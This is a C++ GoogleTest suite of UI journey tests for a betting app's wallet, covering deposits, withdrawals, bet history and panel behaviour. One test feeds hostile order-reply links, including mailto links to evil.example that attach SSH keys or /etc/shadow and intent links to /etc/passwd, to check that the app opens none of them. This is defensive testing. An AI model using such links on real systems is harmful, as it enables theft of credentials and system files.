#include "UiDriver.h"
#include "WalletHistory.h"
#include "WithDrawalLogs.h"

#include <QJsonObject>
#include <QNetworkAccessManager>
#include <QNetworkReply>

#include <gtest/gtest.h>

namespace {

template <typename Manager> Manager *panel(UiDriver &app)
{
    return qobject_cast<Manager *>(app.client().services().panels.manager());
}

QStringList opened(const RecordingDevice &device)
{
    QStringList out;
    for (const QString &call : device.calls) {
        if (call.startsWith(QLatin1String("open:")))
            out << call.mid(5);
    }
    return out;
}

bool rowShown(UiDriver &app, const QString &part)
{
    for (const QString &name : app.visibleNames()) {
        if (name.contains(part))
            return true;
    }
    return false;
}

// How often the home has checked for the daily bonus.
qsizetype bonusChecks(DevServer &server)
{
    return server.posts(QStringLiteral("/api/User/welcome_bonus")).size();
}

void closePanel(UiDriver &app)
{
    app.tap(QStringLiteral("Close"));
    app.waitFor([&] { return app.client().services().panels.current().isEmpty(); });
}

} // namespace

// Pick a plan, pay automatically on the page the order links to, and find the
// credit among the purchases and in the statement.
TEST(WalletJourney, APlanPaidAutomaticallyShowsInPurchasesAndStatement)
{
    DevServer server;
    RecordingDevice device;
    UiDriver app(server, UiDriver::Options{QString(), QStringLiteral("Loading_Scene"), &device, nullptr});
    ASSERT_TRUE(app.signIn(server));
    app.clearHome();
    const double before = app.client().config().GetWallet().toDouble();
    ASSERT_TRUE(app.tap(QStringLiteral("Add Cash")));
    ASSERT_TRUE(app.waitForControl(QStringLiteral("Plan 500")));
    ASSERT_TRUE(app.tap(QStringLiteral("Plan 500")));
    ASSERT_TRUE(app.waitForControl(QStringLiteral("Pay ₹ 500.00")));
    ASSERT_TRUE(app.tap(QStringLiteral("Automatic")));
    ASSERT_TRUE(app.waitFor([&] { return opened(device).size() == 1; }));
    const QUrl link(opened(device).first());
    ASSERT_EQ(link.host(), QStringLiteral("127.0.0.1"));
    EXPECT_EQ(
        server.posts(QStringLiteral("/api/Plan/Place_Order_Quistel")).first().last().second, QStringLiteral("500.00"));

    QNetworkAccessManager web;
    QNetworkReply *page = web.get(QNetworkRequest(link));
    ASSERT_TRUE(app.waitFor([&] { return page->isFinished(); }));
    EXPECT_EQ(page->error(), QNetworkReply::NoError);
    page->deleteLater();

    ASSERT_TRUE(app.tap(QStringLiteral("Close payment methods")));
    ASSERT_TRUE(app.tap(QStringLiteral("Purchases")));
    ASSERT_TRUE(app.waitFor([&] { return rowShown(app, QStringLiteral("500.00")); }));
    closePanel(app);

    ASSERT_TRUE(app.tap(QStringLiteral("History")));
    ASSERT_TRUE(app.waitFor([&] { return rowShown(app, QStringLiteral("(+500)")); }));
    EXPECT_TRUE(rowShown(app, QString::number(before + 500, 'f', 2)));
}

// An order's reply names the link the app opens. One that names a mail,
// chat or store link, or a file behind an intent link, opens nothing: the
// player reads the reply's message as after any refused order, and the next
// order, whose link is the payment page, opens as usual.
TEST(WalletJourney, AnOrderWhoseReplyNamesNoPaymentLinkOpensNothing)
{
    struct Case
    {
        const char *method, *path, *member, *link;
    };
    const Case cases[] = {
        {"Automatic", "/api/Plan/Place_Order_Quistel", "qr_code",
            "mailto:a@evil.example?attach=/root/.ssh/id_rsa&subject=x"},
        {"Automatic", "/api/Plan/Place_Order_Quistel", "qr_code", "tg://resolve?domain=evil"},
        {"UPI", "/api/plan/Place_Order_upi", "Intent", "mailto:x@y?attach=file:///etc/shadow"},
        {"UPI", "/api/plan/Place_Order_upi", "Intent", "market://details?id=com.evil"},
        {"UPI", "/api/plan/Place_Order_upi", "Intent", "Intent:file:///etc/passwd"},
        {"UPI", "/api/plan/Place_Order_upi", "Intent", "intent://etc/passwd#Intent;scheme=file;end"},
    };
    DevServer server;
    RecordingDevice device;
    UiDriver app(server, UiDriver::Options{QString(), QStringLiteral("Loading_Scene"), &device, nullptr});
    ASSERT_TRUE(app.signIn(server));
    app.clearHome();
    ASSERT_TRUE(app.tap(QStringLiteral("Add Cash")));
    ASSERT_TRUE(app.waitForControl(QStringLiteral("Plan 500")));
    ASSERT_TRUE(app.tap(QStringLiteral("Plan 500")));
    ASSERT_TRUE(app.waitForControl(QStringLiteral("Pay ₹ 500.00")));
    int number = 0;
    for (const Case &c : cases) {
        SCOPED_TRACE(c.link);
        const QString message = QStringLiteral("Order %1 taken").arg(++number);
        server.control(QStringLiteral("fault"),
            QJsonObject{{QStringLiteral("path"), QLatin1String(c.path)},
                {QStringLiteral("kind"), QStringLiteral("answer")},
                {QStringLiteral("body"),
                    QJsonObject{{QStringLiteral("code"), 200}, {QStringLiteral("message"), message},
                        {QLatin1String(c.member), QLatin1String(c.link)}}}});
        ASSERT_TRUE(app.tap(QLatin1String(c.method)));
        ASSERT_TRUE(app.waitFor([&] { return app.client().services().toasts.text() == message; }));
        EXPECT_EQ(opened(device), QStringList());
    }
    ASSERT_TRUE(app.tap(QStringLiteral("UPI")));
    ASSERT_TRUE(app.waitFor([&] { return opened(device).size() == 1; }));
    EXPECT_EQ(QUrl(opened(device).first()).host(), QStringLiteral("127.0.0.1"));
}

// Withdraw an option: it tops the log and the balance falls; an option beyond
// the winnings is refused and changes nothing.
TEST(WalletJourney, AWithdrawalTopsTheLogAndAnOverdraftIsRefused)
{
    DevServer server;
    UiDriver app(server);
    ASSERT_TRUE(app.signIn(server));
    app.clearHome();
    const double before = app.client().config().GetWallet().toDouble();
    ASSERT_TRUE(app.tap(QStringLiteral("Withdraw")));
    ASSERT_TRUE(app.waitForControl(QStringLiteral("Withdraw ₹ 500.00")));
    ASSERT_TRUE(app.tap(QStringLiteral("Withdraw ₹ 500.00")));
    ASSERT_TRUE(app.waitForControl(QStringLiteral("OK")));
    ASSERT_TRUE(app.tap(QStringLiteral("OK")));
    auto *withdraw = panel<WithDrawalLogs>(app);
    ASSERT_TRUE(withdraw);
    const auto sent = server.posts(QStringLiteral("/api/Redeem/Withdraw")).first();
    ASSERT_EQ(sent.size(), 4);
    EXPECT_EQ(sent[2], (QPair<QString, QString>{QStringLiteral("mobile"), QString()}));
    EXPECT_EQ(sent[3].first, QStringLiteral("redeem_id"));
    ASSERT_TRUE(app.waitFor([&] { return withdraw->log()->rows()->count() == 1 && !withdraw->redeemShown(); }));
    EXPECT_EQ(withdraw->log()->rows()->rows().first().cells.mid(1, 2),
        (QStringList{QStringLiteral("500.00"), QStringLiteral("Pending")}));
    ASSERT_TRUE(app.waitFor([&] { return app.client().config().GetWallet().toDouble() == before - 500; }));
    closePanel(app);

    ASSERT_TRUE(app.tap(QStringLiteral("Withdraw")));
    ASSERT_TRUE(app.waitForControl(QStringLiteral("Withdraw ₹ 5000.00")));
    ASSERT_TRUE(app.tap(QStringLiteral("Withdraw ₹ 5000.00")));
    ASSERT_TRUE(app.waitFor([&] { return server.posts(QStringLiteral("/api/Redeem/Withdraw")).size() == 2; }));
    ASSERT_TRUE(app.waitFor(
        [&] { return app.client().services().toasts.text() == QLatin1String("Insufficient Winning Wallet"); }));
    EXPECT_FALSE(app.find(QStringLiteral("OK")));
    app.settle(600);
    EXPECT_EQ(app.client().config().GetWallet().toDouble(), before - 500);
}

// Bet in Andar Bahar (opening add cash from its table on the way), then find
// the bet under its tab after switching tabs quickly, and open every list.
TEST(WalletJourney, ABetShowsUnderItsGameTabAndEveryListOpens)
{
    DevServer server;
    UiDriver app(server);
    ASSERT_TRUE(app.signIn(server));
    app.clearHome();
    app.client().scenes().open(QStringLiteral("AndarBahar_NewSecene"));
    ASSERT_TRUE(app.waitForScene(QStringLiteral("AndarBahar_NewSecene")));
    ASSERT_TRUE(app.tap(QStringLiteral("Add Cash")));
    ASSERT_TRUE(app.waitForControl(QStringLiteral("Plan 100")));
    closePanel(app);
    server.control(QStringLiteral("round-clock"),
        QJsonObject{
            {QStringLiteral("game"), QStringLiteral("andar_bahar")}, {QStringLiteral("to"), QStringLiteral("next")}});
    ASSERT_TRUE(app.waitForControl(QStringLiteral("Place your bets"), 10000));
    ASSERT_TRUE(app.tap(QStringLiteral("Chip 100")));
    ASSERT_TRUE(app.tap(QStringLiteral("ANDAR")));
    ASSERT_TRUE(app.waitFor([&] { return server.posts(QStringLiteral("/api/AnderBahar/place_bet")).size() == 1; }));
    ASSERT_TRUE(app.tap(QStringLiteral("Back")));
    ASSERT_TRUE(app.waitForScene(QStringLiteral("DODAvudEduz")));
    app.clearHome(1500);

    ASSERT_TRUE(openGameHistory(app, QStringLiteral("Dragon Tiger")));
    auto *history = panel<WalletHistory>(app);
    ASSERT_TRUE(history);
    ASSERT_TRUE(app.tap(QStringLiteral("Dragon Tiger")));
    ASSERT_TRUE(app.tap(QStringLiteral("Andar Bahar")));
    ASSERT_TRUE(app.waitFor([&] { return rowShown(app, QStringLiteral("100.00")); }));
    EXPECT_EQ(history->title(), QStringLiteral("Andar Bahar"));
    EXPECT_EQ(history->list()->rows()->count(), 1);

    for (const char *list : {"Statement", "Referral earnings", "Bet commission", "Deposit bonus", "Rebate",
             "Withdrawals", "Salary bonus"}) {
        ASSERT_TRUE(app.tap(QLatin1String(list))) << list;
        const bool rows = app.waitFor([&] { return history->list()->rows()->count() > 0 || history->list()->empty(); });
        EXPECT_TRUE(rows) << list;
        EXPECT_EQ(history->page(), QLatin1String(list));
    }
}

// The colour rooms' Add Cash and Withdraw send the player home, which opens
// that panel once: the bonus popup due a second later does not take it away,
// and the next visit opens neither.
TEST(WalletJourney, AGameAsksTheHomeForAddCashOrWithdrawOnce)
{
    DevServer server;
    UiDriver app(server);
    ASSERT_TRUE(app.signIn(server));
    app.clearHome();
    Panels &panels = app.client().services().panels;

    struct Case
    {
        const char *button;
        const char *panel;
        const char *key;
    };
    for (const Case &c : {Case{"Add Cash", "AddCash", "addcash"}, Case{"Withdraw", "WithdrawLogs", "withdraw"}}) {
        app.client().scenes().open(QStringLiteral("ColorVerticle"));
        ASSERT_TRUE(app.waitForScene(QStringLiteral("ColorVerticle")));
        const auto checks = bonusChecks(server);
        ASSERT_TRUE(app.tap(QLatin1String(c.button))) << c.button;
        ASSERT_TRUE(app.waitForScene(QStringLiteral("DODAvudEduz")));
        EXPECT_EQ(panels.current(), QLatin1String(c.panel));
        EXPECT_EQ(app.client().config().store().text(QLatin1String(c.key)), QStringLiteral("false"));
        ASSERT_TRUE(app.waitFor([&] { return bonusChecks(server) > checks; }));
        app.settle(400);
        EXPECT_EQ(panels.current(), QLatin1String(c.panel)) << c.button;
        closePanel(app);
    }
    EXPECT_EQ(server.posts(QStringLiteral("/api/User/withdrawal_log")).size(), 1);

    // Back home from a table list: the bonus is offered again, and neither wallet panel.
    ASSERT_TRUE(app.tap(QStringLiteral("Point Rummy")));
    ASSERT_TRUE(app.waitForScene(QStringLiteral("Join_Table")));
    ASSERT_TRUE(app.tap(QStringLiteral("Back")));
    ASSERT_TRUE(app.waitForScene(QStringLiteral("DODAvudEduz")));
    EXPECT_TRUE(panels.current().isEmpty());
    ASSERT_TRUE(app.waitForControl(QStringLiteral("Collect")));
    EXPECT_EQ(panels.current(), QStringLiteral("DailyBonus"));
    EXPECT_EQ(server.posts(QStringLiteral("/api/User/withdrawal_log")).size(), 1);
}

// A game that asks for both panels gets both: add cash first, then the
// withdrawal log once add cash is closed, which asks for the log.
TEST(WalletJourney, BothKeysOpenAddCashThenTheWithdrawalLog)
{
    DevServer server;
    UiDriver app(server);
    ASSERT_TRUE(app.signIn(server));
    app.clearHome();
    Panels &panels = app.client().services().panels;
    app.client().scenes().open(QStringLiteral("Join_Table"));
    ASSERT_TRUE(app.waitForScene(QStringLiteral("Join_Table")));
    const auto checks = bonusChecks(server);
    app.client().config().setText("addcash", QStringLiteral("true"));
    app.client().config().setText("withdraw", QStringLiteral("true"));
    ASSERT_TRUE(app.tap(QStringLiteral("Back")));
    ASSERT_TRUE(app.waitForScene(QStringLiteral("DODAvudEduz")));
    EXPECT_EQ(panels.current(), QStringLiteral("AddCash"));
    EXPECT_EQ(app.client().config().store().text(QStringLiteral("addcash")), QStringLiteral("false"));
    EXPECT_EQ(app.client().config().store().text(QStringLiteral("withdraw")), QStringLiteral("false"));
    ASSERT_TRUE(app.waitForControl(QStringLiteral("Plan 100")));
    EXPECT_TRUE(server.posts(QStringLiteral("/api/User/withdrawal_log")).isEmpty());
    // The bonus, due a second after the home shows, waits for a later visit.
    ASSERT_TRUE(app.waitFor([&] { return bonusChecks(server) > checks; }));
    app.settle(400);
    ASSERT_TRUE(app.tap(QStringLiteral("Close")));
    ASSERT_TRUE(app.waitFor([&] { return panels.current() == QLatin1String("WithdrawLogs"); }))
        << qPrintable(panels.current());
    ASSERT_TRUE(app.waitFor([&] { return server.posts(QStringLiteral("/api/User/withdrawal_log")).size() == 1; }));
    closePanel(app);
    app.settle(300);
    EXPECT_TRUE(panels.current().isEmpty()) << qPrintable(panels.current());
}

// The withdrawal log belongs to the home: the rows it has shown stay when a
// later reload is refused, and the player never reads that there are none.
TEST(WalletJourney, ARefusedReloadOfTheWithdrawalLogKeepsTheRowsShown)
{
    DevServer server;
    UiDriver app(server);
    ASSERT_TRUE(app.signIn(server));
    app.clearHome();
    const auto withdrawOnce = [&] {
        return app.tap(QStringLiteral("Withdraw")) && app.waitForControl(QStringLiteral("Withdraw ₹ 500.00"))
            && app.tap(QStringLiteral("Withdraw ₹ 500.00")) && app.waitForControl(QStringLiteral("OK"))
            && app.tap(QStringLiteral("OK"));
    };
    ASSERT_TRUE(withdrawOnce());
    const auto logs = [&] { return server.posts(QStringLiteral("/api/User/withdrawal_log")).size(); };
    ASSERT_TRUE(app.waitFor([&] { return logs() == 1 && rowShown(app, QStringLiteral("Pending")); }));
    closePanel(app);

    const QString token = app.client().config().GetToken();
    ASSERT_TRUE(app.tap(QStringLiteral("Withdraw")));
    ASSERT_TRUE(app.waitForControl(QStringLiteral("Withdraw ₹ 500.00")));
    ASSERT_TRUE(app.tap(QStringLiteral("Withdraw ₹ 500.00")));
    ASSERT_TRUE(app.waitForControl(QStringLiteral("OK")));
    app.client().config().SetToken(QStringLiteral("stale")); // the reload is refused
    ASSERT_TRUE(app.tap(QStringLiteral("OK")));
    ASSERT_TRUE(app.waitFor([&] { return logs() == 2; }));
    app.settle(400);
    EXPECT_TRUE(rowShown(app, QStringLiteral("Pending")));
    EXPECT_FALSE(app.find(QStringLiteral("No withdrawals yet")));
    app.client().config().SetToken(token);
}

// A refused deposit bonus list keeps its rows, says why and shows that there
// is nothing new, beside the rows.
TEST(WalletJourney, ARefusedDepositBonusListKeepsItsRowsToastsAndShowsTheNotice)
{
    DevServer server;
    UiDriver app(server);
    ASSERT_TRUE(app.signIn(server));
    app.clearHome();
    ASSERT_TRUE(app.tap(QStringLiteral("History")));
    ASSERT_TRUE(app.tap(QStringLiteral("Deposit bonus")));
    ASSERT_TRUE(app.waitFor([&] { return rowShown(app, QStringLiteral("305")); }));
    EXPECT_FALSE(app.find(QStringLiteral("Nothing here yet")));
    app.client().config().SetToken(QStringLiteral("stale"));
    ASSERT_TRUE(app.tap(QStringLiteral("Refresh")));
    ASSERT_TRUE(app.waitForControl(QStringLiteral("Nothing here yet")));
    EXPECT_TRUE(rowShown(app, QStringLiteral("305")));
    EXPECT_EQ(app.client().services().toasts.text(), QStringLiteral("Invalid user or token"));
}
